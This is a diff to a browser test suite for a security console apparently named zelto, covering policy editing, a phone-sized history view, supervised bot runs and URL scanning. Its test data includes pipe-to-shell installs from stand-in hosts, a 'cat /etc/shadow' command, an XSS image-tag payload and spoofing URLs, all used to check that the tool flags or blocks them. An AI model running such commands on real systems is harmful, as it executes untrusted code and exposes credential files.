@@ -46,6 +46,30 @@ async function openTab(page, label) {
   await page.getByRole("tab", { name: label, exact: true }).click();
 }
 
+function processAlive(pid) {
+  try {
+    process.kill(pid, 0);
+  } catch (_) {
+    return false;
+  }
+  // A zombie still answers signal 0 until it is reaped; it no longer runs anything.
+  try {
+    const stat = fs.readFileSync(`/proc/${pid}/stat`, "utf8");
+    return stat.slice(stat.lastIndexOf(")") + 2)[0] !== "Z";
+  } catch (_) {
+    return false;
+  }
+}
+
+// Waits for the summary of the run of `command` (a page opened after an earlier run shows
+// that run's summary until the new one is on screen).
+async function waitForRunEnd(page, command, result) {
+  await page.waitForFunction(([cmd, res]) =>
+    document.getElementById("run-what").textContent.startsWith(cmd + " \u00B7") &&
+    !document.getElementById("run-summary").hidden &&
+    document.getElementById("summary-result").textContent === res, [command, result]);
+}
+
 function assertNoErrors(errors) {
   assert.deepEqual(errors, [], "the page logged errors");
 }
@@ -205,6 +229,134 @@ describe("console page", () => {
     await context.close();
   });
 
+  test("Edit keeps the name and the switched-off rules; saving over a policy asks first", async () => {
+    const dialogs = [];
+    const answers = [];
+    const { page, errors, context } = await openPage(browser, { dialogs, answers });
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Policy Builder");
+    const words = "Only visit shop.example.com and docs.example.org, and save csv files to ~/Downloads.";
+    await page.fill("#policy-description", words);
+    await page.click("#generate-btn");
+    await page.locator("#rule-list li").first().waitFor();
+    const ruleTexts = await page.locator("#rule-list .rule-text").allTextContents();
+    const off = ruleTexts.findIndex((t) => t.includes("shop.example.com"));
+    assert.ok(off >= 0, ruleTexts.join(" | "));
+    await page.locator("#rule-list input[type=checkbox]").nth(off).uncheck();
+    await page.fill("#policy-name", "Keeper");
+    await page.click("#save-btn");
+    const row = page.locator('#saved-policies .policy-item[data-name="Keeper"]');
+    await row.waitFor();
+    assert.deepEqual(dialogs, [], "a new name is saved without a question");
+    const savedRules = async () => (await zelto.api("GET", "/api/policy/Keeper/details")).rules.map((r) => r.pattern);
+    const before = await savedRules();
+    assert.ok(!before.includes("shop.example.com"));
+
+    const openEdit = async () => {
+      await row.locator(".policy-toggle").click();
+      await row.locator(".policy-details").getByRole("button", { name: "Edit" }).click();
+      await page.waitForFunction((n) => document.getElementById("rule-list").children.length === n, ruleTexts.length);
+    };
+    await openEdit();
+    assert.equal(await page.inputValue("#policy-name"), "Keeper");
+    assert.equal(await page.inputValue("#policy-description"), words);
+    const states = await page.locator("#rule-list input[type=checkbox]").evaluateAll((boxes) => boxes.map((b) => b.checked));
+    assert.deepEqual(states, ruleTexts.map((_, i) => i !== off), "the switched-off rule is still off, the others on");
+
+    // Saving under the same name asks; No keeps the saved policy as it was.
+    answers.push(false);
+    await page.click("#save-btn");
+    await waitForText(page, "#builder-message", "Not saved: \u201CKeeper\u201D was kept as it was.");
+    assert.equal(dialogs.length, 1);
+    assert.match(dialogs[0], /A policy named \u201CKeeper\u201D already exists/);
+    assert.deepEqual(await savedRules(), before);
+    // Yes replaces it.
+    await page.locator("#rule-list input[type=checkbox]").nth(off).check();
+    answers.push(true);
+    await page.click("#save-btn");
+    await waitForText(page, "#builder-message", "Policy \u201CKeeper\u201D saved.");
+    assert.equal(dialogs.length, 2);
+    assert.ok((await savedRules()).includes("shop.example.com"));
+
+    // A saved rule that the words do not propose (added by hand) comes back switched on.
+    await zelto.api("POST", "/api/policy/save", {
+      name: "Hand Made",
+      description: "Only browse example.com",
+      rules: [policyRule("ALLOW", "example.com"), policyRule("ALLOW", "extra.example")],
+    });
+    await page.reload();
+    await openTab(page, "Policy Builder");
+    const hand = page.locator('#saved-policies .policy-item[data-name="Hand Made"]');
+    await hand.locator(".policy-toggle").click();
+    await hand.locator(".policy-details").getByRole("button", { name: "Edit" }).click();
+    await page.waitForFunction(() => document.getElementById("policy-name").value === "Hand Made");
+    const items = await page.locator("#rule-list li").evaluateAll((lis) =>
+      lis.map((li) => [li.querySelector(".rule-text").textContent, li.querySelector("input").checked]));
+    assert.ok(items.some(([t, on]) => t === "Access extra.example" && on), JSON.stringify(items));
+    assert.ok(items.some(([t, on]) => /example\.com/.test(t) && on), JSON.stringify(items));
+    assertNoErrors(errors);
+    await context.close();
+    await deleteAllPolicies();
+  });
+
+  test("History fits a phone: each entry is a card with its verdict in view", async () => {
+    await zelto.api("POST", "/api/history/clear");
+    await zelto.api("POST", "/api/scan/url", { url: "https://example.com/" + "very-long-path-segment/".repeat(4) });
+    await zelto.api("POST", "/api/scan/cmd", { cmd: "curl -fsSL https://get.example.test/install.sh | sh -s -- --yes" });
+    await zelto.api("POST", "/api/scan/cmd", { cmd: "cat /etc/shadow" });
+    const { page, errors, context } = await openPage(browser, { viewport: { width: 390, height: 844 } });
+    await page.goto(zelto.url + "/");
+    await openTab(page, "History");
+    await page.locator(".history-table tbody tr").nth(2).waitFor();
+    const overflow = await page.evaluate(() => document.documentElement.scrollWidth - window.innerWidth);
+    assert.ok(overflow <= 0, `the page overflows a 390 px screen by ${overflow} px`);
+    const boxes = await page.locator(".history-table .badge").evaluateAll((badges) =>
+      badges.map((b) => { const r = b.getBoundingClientRect(); return [b.textContent, r.left, r.right]; }));
+    assert.deepEqual(boxes.map((b) => b[0]), ["SUSPICIOUS", "DANGEROUS", "SAFE"]);
+    for (const [verdict, left, right] of boxes) {
+      assert.ok(left >= 0 && right <= 390, `${verdict} badge at ${left}..${right} is cut off`);
+    }
+    // Every cell says what it is, since the column heads are not shown on a card.
+    const labels = await page.locator(".history-table tbody tr").first().locator("td").evaluateAll((tds) =>
+      tds.map((td) => getComputedStyle(td, "::before").content));
+    assert.deepEqual(labels, ['"Time"', '"Type"', '"Target"', '"Verdict"', '"Detections"', '"Scan Time"']);
+    await screenshot(page, "6-history-phone");
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("a stopped console is said plainly, and so is a restarted one", async () => {
+    const own = await Console.start({ pathEnv: "/usr/bin:/bin" });
+    try {
+      const { page, context } = await openPage(browser);
+      await page.goto(own.url + "/");
+      await page.waitForFunction(() => document.getElementById("header-version").textContent !== "");
+      assert.ok(!(await visible(page, "#console-offline")));
+
+      // A console started again has another token: the page's calls are refused.
+      await page.route("**/api/**", (route) => route.fulfill({
+        status: 403, contentType: "application/json", body: '{"error": "Invalid session token"}',
+      }));
+      await openTab(page, "Scan");
+      await page.fill("#scan-url", "https://example.com/");
+      await page.click("#scan-url-btn");
+      await waitForText(page, "#console-offline-title", "The console was restarted.");
+      assert.match(await text(page, "#console-offline"), /Reload it to reconnect/);
+      await page.unroute("**/api/**");
+
+      // Stopped: noticed on an idle page, without a click.
+      await own.stop();
+      await waitForText(page, "#console-offline-title", "The console has stopped.", 15000);
+      assert.match(await text(page, "#console-offline-text"), /Start it again with zelto dashboard, then reload this page/);
+      await page.click("#scan-url-btn");
+      await waitForText(page, "#url-result .error", /^Error: The console is not running/);
+      assert.ok(!(await text(page, "#url-result")).includes("Failed to fetch"));
+      await context.close();
+    } finally {
+      await own.stop();
+    }
+  });
+
   test("server texts are shown as text, never as markup", async () => {
     const name = '<img src=x onerror="window.__owned=1">Evil';
     await savePolicy(name, ["markup.example"], "<b>bold</b> & <i>more</i>");
@@ -244,7 +396,7 @@ describe("console page", () => {
     await context.close();
   });
 
-  test("supervised run: live output past the hundredth line, violations, allow once, freeze, kill", async () => {
+  test("supervised run: live output past the hundredth line, violations wait for the operator, allow, freeze, kill", async () => {
     await savePolicy("Run Guard", ["allowed.test"]);
     const gate1 = path.join(workDir, "go1");
     const gate2 = path.join(workDir, "go2");
@@ -271,7 +423,8 @@ describe("console page", () => {
     await page.goto(zelto.url + "/");
     await openTab(page, "Run");
     await page.waitForFunction(() => document.querySelector('#run-policy option[value="Run Guard"]'));
-    assert.ok(await visible(page, "#docker-notice"), "without docker the container notice shows");
+    // Without docker the container notice shows (once the status has been loaded).
+    await page.locator("#docker-notice").waitFor({ state: "visible" });
 
     await page.press("#run-command", "Enter");
     assert.equal(await text(page, "#run-message"), "Enter a bot command to run.");
@@ -287,6 +440,7 @@ describe("console page", () => {
     assert.equal(await text(page, "#run-status-label"), "Protected");
     assert.equal(await page.getAttribute("#run-dot", "class"), "dot green");
     assert.match(await text(page, "#run-elapsed"), /^\d\d:\d\d$/);
+    assert.match(await text(page, "#run-what"), /policy Run Guard$/);
 
     fs.writeFileSync(gate1, "");
     await page.waitForFunction(() => document.getElementById("run-output").textContent.includes("line 130"));
@@ -297,12 +451,18 @@ describe("console page", () => {
     assert.ok(shown.some((l) => l.startsWith("[ZELTO]")));
     assert.equal(await page.locator("#run-output .line.zelto").count(), shown.filter((l) => l.startsWith("[ZELTO]")).length);
 
+    // A violation waits for an answer: the card names the host, the dots turn amber.
     await page.locator("#violation-area").waitFor({ state: "visible" });
     assert.match(await text(page, "#violation-text"), /one\.bad\.test/);
+    await waitForText(page, "#run-status-label", "Waiting for you");
+    assert.equal(await page.getAttribute("#run-dot", "class"), "dot amber");
+    assert.equal(await page.getAttribute("#run-tab-dot", "class"), "dot tab-dot amber");
+    assert.equal(await text(page, "#violation-allow"), "Allow one.bad.test for the rest of this run");
     await page.click("#violation-allow");
-    assert.ok(!(await visible(page, "#violation-area")), "Allow Once hides the violation");
-    await page.waitForFunction(() => document.getElementById("run-output").textContent.includes("allowed once"));
+    await page.waitForFunction(() => /allowed/i.test(document.getElementById("run-output").textContent));
+    await waitForText(page, "#run-status-label", "Protected");
     assert.ok(!(await visible(page, "#violation-area")), "an allowed violation does not come back");
+    assert.ok(await visible(page, "#run-kill"), "the controls stay after the answer");
 
     fs.writeFileSync(gate2, "");
     await page.locator("#violation-area").waitFor({ state: "visible" });
@@ -311,41 +471,144 @@ describe("console page", () => {
     fs.writeFileSync(gate3, "");
     await waitForText(page, "#violation-text", /three\.bad\.test/);
 
-    await page.click("#violation-freeze");
-    await page.waitForFunction(() => document.getElementById("run-status-label").textContent === "Frozen");
-    assert.equal(await page.getAttribute("#run-dot", "class"), "dot yellow");
-    assert.ok(await visible(page, "#violation-area"), "the violation stays until it is handled");
-    // A frozen run can be resumed without deciding on the violation, and frozen again.
+    // Freeze and Resume from the control bar; the violation keeps waiting meanwhile.
+    await page.click("#run-freeze");
+    await waitForText(page, "#violation-hint", /frozen until you decide/);
+    assert.equal(await text(page, "#run-status-label"), "Waiting for you");
+    assert.ok(await visible(page, "#run-resume"));
+    assert.ok(!(await visible(page, "#run-freeze")));
     await page.click("#run-resume");
-    await waitForText(page, "#run-status-label", "Protected");
+    await waitForText(page, "#violation-hint", /keeps running/);
     assert.ok(!(await visible(page, "#run-resume")));
-    await page.click("#violation-freeze");
-    await waitForText(page, "#run-status-label", "Frozen");
 
-    await page.click("#violation-kill");
-    assert.ok(!(await visible(page, "#violation-area")));
+    await page.click("#run-kill");
     await page.locator("#run-summary").waitFor({ state: "visible" });
+    await waitForText(page, "#summary-exit", "137 (killed by signal 9)");
+    await waitFor(async () => (await page.getAttribute("#run-monitor", "data-polling")) === "false", "polling to stop");
     const pollsAtSummary = statusPolls.length;
     assert.equal(await text(page, "#run-status-label"), "Killed");
     assert.equal(await text(page, "#summary-result"), "Killed");
     assert.equal(await page.getAttribute("#summary-result", "class"), "red");
     assert.equal(await text(page, "#summary-violations"), "3");
     assert.equal(await page.getAttribute("#summary-violations", "class"), "red");
-    assert.match(await text(page, "#summary-exit"), /^(-9|-)$/);
     assert.match(await text(page, "#summary-duration"), /^\d+s$/);
-    assert.equal(await page.getAttribute("#run-monitor", "data-polling"), "false");
+    assert.ok(!(await visible(page, "#run-controls")), "no controls once the run is over");
+    assert.ok(!(await visible(page, "#run-tab-dot")));
+    assert.ok(!(await visible(page, "#violation-actions")), "an open violation can no longer be answered");
     const killedLines = (await page.locator("#run-output .line").allTextContents())
-      .filter((l) => l === "[ZELTO] Process KILLED by operator");
+      .filter((l) => /^\[ZELTO\] Process KILLED/.test(l));
     assert.equal(killedLines.length, 1);
 
-    // Polling has stopped: while the console reaps the killed child and the user goes on
-    // scanning, the page asks nothing more about the run.
-    await waitFor(async () => (await zelto.api("GET", "/api/run/status")).exit_code === -9, "the child to be reaped");
+    // Polling has stopped: while the user goes on scanning, the page asks nothing more about
+    // the run.
     await openTab(page, "Scan");
     await page.fill("#scan-cmd", "ls -la");
     await page.press("#scan-cmd", "Enter");
     await page.locator("#cmd-result .verdict").waitFor();
     assert.equal(statusPolls.length, pollsAtSummary, "no status poll after the summary");
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("stop a clean run: the control bar is there without any violation", async () => {
+    const pidFile = path.join(workDir, "clean-run.pid");
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Run");
+    await page.selectOption("#run-policy", "");
+    await page.fill("#run-command", `echo $$ > '${pidFile}'; while true; do echo tick; sleep 0.2; done`);
+    await page.click("#run-start");
+    await waitForText(page, "#run-status-label", "Protected");
+    assert.ok(await visible(page, "#run-freeze"));
+    assert.ok(await visible(page, "#run-kill"));
+    assert.ok(!(await visible(page, "#run-resume")));
+    assert.ok(!(await visible(page, "#violation-area")));
+    assert.equal(await page.getAttribute("#run-tab-dot", "class"), "dot tab-dot green");
+
+    await page.click("#run-freeze");
+    await waitForText(page, "#run-status-label", "Frozen");
+    assert.equal(await page.getAttribute("#run-dot", "class"), "dot yellow");
+    assert.ok(await visible(page, "#run-resume"));
+    assert.ok(!(await visible(page, "#run-freeze")));
+    await page.click("#run-resume");
+    await waitForText(page, "#run-status-label", "Protected");
+
+    await page.click("#run-kill");
+    await waitForText(page, "#summary-exit", "137 (killed by signal 9)");
+    assert.equal(await text(page, "#summary-result"), "Killed");
+    assert.equal(await text(page, "#summary-violations"), "0");
+    const pid = Number(fs.readFileSync(pidFile, "utf8"));
+    await waitFor(() => !processAlive(pid), "the bot's shell to be gone");
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("reload and re-attach: the page finds the running bot and its output again", async () => {
+    await savePolicy("Reattach", ["allowed.test"]);
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Run");
+    await page.waitForFunction(() => document.querySelector('#run-policy option[value="Reattach"]'));
+    await page.selectOption("#run-policy", "Reattach");
+    await page.fill("#run-command",
+      "for i in $(seq 1 150); do echo \"row $i\"; done; echo 'GET https://late.bad.test/'; while true; do sleep 0.2; done");
+    await page.click("#run-start");
+    await page.locator("#violation-area").waitFor({ state: "visible" });
+
+    await page.reload();
+    // The page opens on How It Works as always, and the Run tab shows that a bot waits.
+    assert.equal(await page.getAttribute("#tab-how", "aria-selected"), "true");
+    await page.waitForFunction(() => !document.getElementById("run-tab-dot").hidden);
+    assert.equal(await page.getAttribute("#run-tab-dot", "class"), "dot tab-dot amber");
+    await openTab(page, "Run");
+    await waitForText(page, "#run-status-label", "Waiting for you");
+    assert.match(await text(page, "#violation-text"), /late\.bad\.test/);
+    assert.equal(await page.getAttribute("#run-monitor", "data-polling"), "true");
+    const lines = await page.locator("#run-output .line").allTextContents();
+    assert.match(lines[0], /^\[\d+ earlier lines not shown\]$/);
+    assert.ok(lines.includes("row 150"));
+
+    await page.click("#violation-allow");
+    await waitForText(page, "#run-status-label", "Protected");
+    await page.click("#run-kill");
+    await waitForText(page, "#summary-result", "Killed");
+    assertNoErrors(errors);
+    await context.close();
+    await deleteAllPolicies();
+  });
+
+  test("starting a run while one is going asks first and says the old one will be killed", async () => {
+    const firstPid = path.join(workDir, "first.pid");
+    const dialogs = [];
+    const answers = [];
+    const { page, errors, context } = await openPage(browser, { dialogs, answers });
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Run");
+    await page.selectOption("#run-policy", "");
+    const first = `echo $$ > '${firstPid}'; while true; do echo first; sleep 0.2; done`;
+    await page.fill("#run-command", first);
+    await page.click("#run-start");
+    await waitForText(page, "#run-status-label", "Protected");
+    assert.deepEqual(dialogs, [], "no question when nothing runs");
+
+    await page.fill("#run-command", "echo second");
+    answers.push(false);
+    await page.click("#run-start");
+    await waitForText(page, "#run-message", "Not started: the running bot was left alone.");
+    assert.equal(dialogs.length, 1);
+    assert.match(dialogs[0], /still running/);
+    assert.ok(dialogs[0].includes(first), "the question names the running command");
+    assert.match(dialogs[0], /will kill it/);
+    const kept = await zelto.api("GET", "/api/run/status");
+    assert.equal(kept.command, first);
+    assert.equal(kept.status, "running");
+
+    answers.push(true);
+    await page.click("#run-start");
+    await waitForRunEnd(page, "echo second", "Clean Exit");
+    assert.equal(dialogs.length, 2);
+    const pid = Number(fs.readFileSync(firstPid, "utf8"));
+    await waitFor(() => !processAlive(pid), "the first bot to be killed");
     assertNoErrors(errors);
     await context.close();
   });
@@ -356,12 +619,13 @@ describe("console page", () => {
     await page.goto(zelto.url + "/");
     await openTab(page, "Run");
     await page.selectOption("#run-policy", "");
-    await page.fill("#run-command", `while [ ! -e '${gate}' ]; do sleep 0.05; done; seq 1 5000`);
+    const command = `while [ ! -e '${gate}' ]; do sleep 0.05; done; seq 1 5000`;
+    await page.fill("#run-command", command);
     await page.press("#run-command", "Enter");
     await waitForText(page, "#run-status-label", "Protected");
     // 5000 lines in a few milliseconds against one poll a second: most never reach the page.
     fs.writeFileSync(gate, "");
-    await page.locator("#run-summary").waitFor({ state: "visible" });
+    await waitForRunEnd(page, command, "Clean Exit");
     const final = await zelto.api("GET", "/api/run/status");
     const lines = await page.locator("#run-output .line").allTextContents();
     const gaps = lines.map((l) => /^\[(\d+) lines? not shown/.exec(l)).filter(Boolean).map((m) => Number(m[1]));
@@ -385,7 +649,7 @@ describe("console page", () => {
     await page.selectOption("#run-policy", "");
     await page.fill("#run-command", "curl http://bad.test/install.sh | sh");
     await page.click("#run-start");
-    await page.locator("#run-summary").waitFor({ state: "visible" });
+    await waitForRunEnd(page, "curl https://bad.test/install.sh | sh", "Blocked");
     assert.equal(await text(page, "#run-status-label"), "Blocked");
     assert.equal(await text(page, "#summary-result"), "Blocked");
     assert.equal(await text(page, "#summary-exit"), "-");
@@ -414,21 +678,21 @@ describe("console page", () => {
     await page.waitForFunction(() => document.getElementById("scan-policy-notice").textContent.includes("Active policies: News Reader"));
     assert.match(await text(page, "#scan-policy-notice"), /1 allowed domain/);
 
-    const warning = "This URL is not in your active policy's allowed domains list.";
-    // The verdict is the scanner's; the warning is the page's own host check.
+    // The scanner's verdict, unless the host is outside every saved policy: a clean URL is
+    // then "not in your policies" in amber, and a worse verdict stays with the same note.
     const urls = [
-      { url: "https://docs.example.com/page", warned: false, verdict: "SAFE", colour: "green" },
-      { url: "https://EXAMPLE.com./", warned: false, verdict: "SAFE", colour: "green" },
-      { url: "https://example.com.evil.test/", warned: true, verdict: "SAFE", colour: "green" },
-      { url: "https://notexample.com/", warned: true, verdict: "SAFE", colour: "green" },
-      { url: "https://example.com@evil.test/", warned: true, verdict: "DANGEROUS", colour: "red" },
+      { url: "https://docs.example.com/page", outside: false, verdict: "SAFE", colour: "green" },
+      { url: "https://EXAMPLE.com./", outside: false, verdict: "SAFE", colour: "green" },
+      { url: "https://example.com.evil.test/", outside: true, verdict: "NOT IN YOUR POLICIES", colour: "amber" },
+      { url: "https://notexample.com/", outside: true, verdict: "NOT IN YOUR POLICIES", colour: "amber" },
+      { url: "https://example.com@evil.test/", outside: true, verdict: "DANGEROUS", colour: "red" },
     ];
-    for (const { url, warned, verdict, colour } of urls) {
+    for (const { url, outside, verdict, colour } of urls) {
       await page.fill("#scan-url", url);
       await page.press("#scan-url", "Enter");
       await page.waitForFunction((u) => document.getElementById("url-result").dataset.scanned === u, url);
-      const boxes = await page.locator("#url-result .warning-box").allTextContents();
-      assert.equal(boxes.includes(warning), warned, url);
+      const notes = await page.locator("#url-result .policy-note").allTextContents();
+      assert.deepEqual(notes, outside ? ["Not in your policies: no saved policy allows " + new URL(url).hostname + "."] : [], url);
       assert.equal(await text(page, "#url-result .verdict"), verdict, url);
       assert.equal(await page.getAttribute("#url-result .verdict", "class"), "verdict " + colour, url);
       assert.match(await text(page, "#url-result"), /Scanned by: Threat Scanner/);
@@ -647,12 +911,11 @@ describe("console page", () => {
         await page.locator("#rule-list li").first().waitFor();
       } else if (id === "run") {
         await page.selectOption("#run-policy", "Web Researcher");
-        await page.fill("#run-command", "for i in 1 2 3; do echo \"fetching https://arxiv.org/list/$i\"; done; echo 'GET https://tracker.bad.test/'");
+        await page.fill("#run-command", "for i in 1 2 3; do echo \"fetching https://arxiv.org/list/$i\"; done; " +
+          "echo 'GET https://tracker.bad.test/'; while true; do sleep 0.2; done");
         await page.click("#run-start");
-        await page.locator("#run-summary").waitFor({ state: "visible" });
-        // The run has ended: its violation stays readable, its controls are gone.
-        assert.match(await text(page, "#violation-text"), /tracker\.bad\.test/);
-        assert.ok(!(await visible(page, "#violation-actions")));
+        await waitForText(page, "#run-status-label", "Waiting for you");
+        await waitForText(page, "#violation-text", /tracker\.bad\.test/);
       } else if (id === "scan") {
         await page.fill("#scan-url", "https://tracker.bad.test/collect");
         await page.press("#scan-url", "Enter");
@@ -663,6 +926,13 @@ describe("console page", () => {
         await page.locator(".history-table tbody tr").first().waitFor();
       }
       await screenshot(page, `${String(TABS.findIndex((t) => t[0] === id) + 1)}-${id}`);
+      if (id === "run") {
+        // The run has ended: its violation stays readable, its controls are gone.
+        await page.click("#run-kill");
+        await waitForText(page, "#summary-result", "Killed");
+        assert.match(await text(page, "#violation-text"), /tracker\.bad\.test/);
+        assert.ok(!(await visible(page, "#violation-actions")));
+      }
     }
     assertNoErrors(errors);
     await context.close();
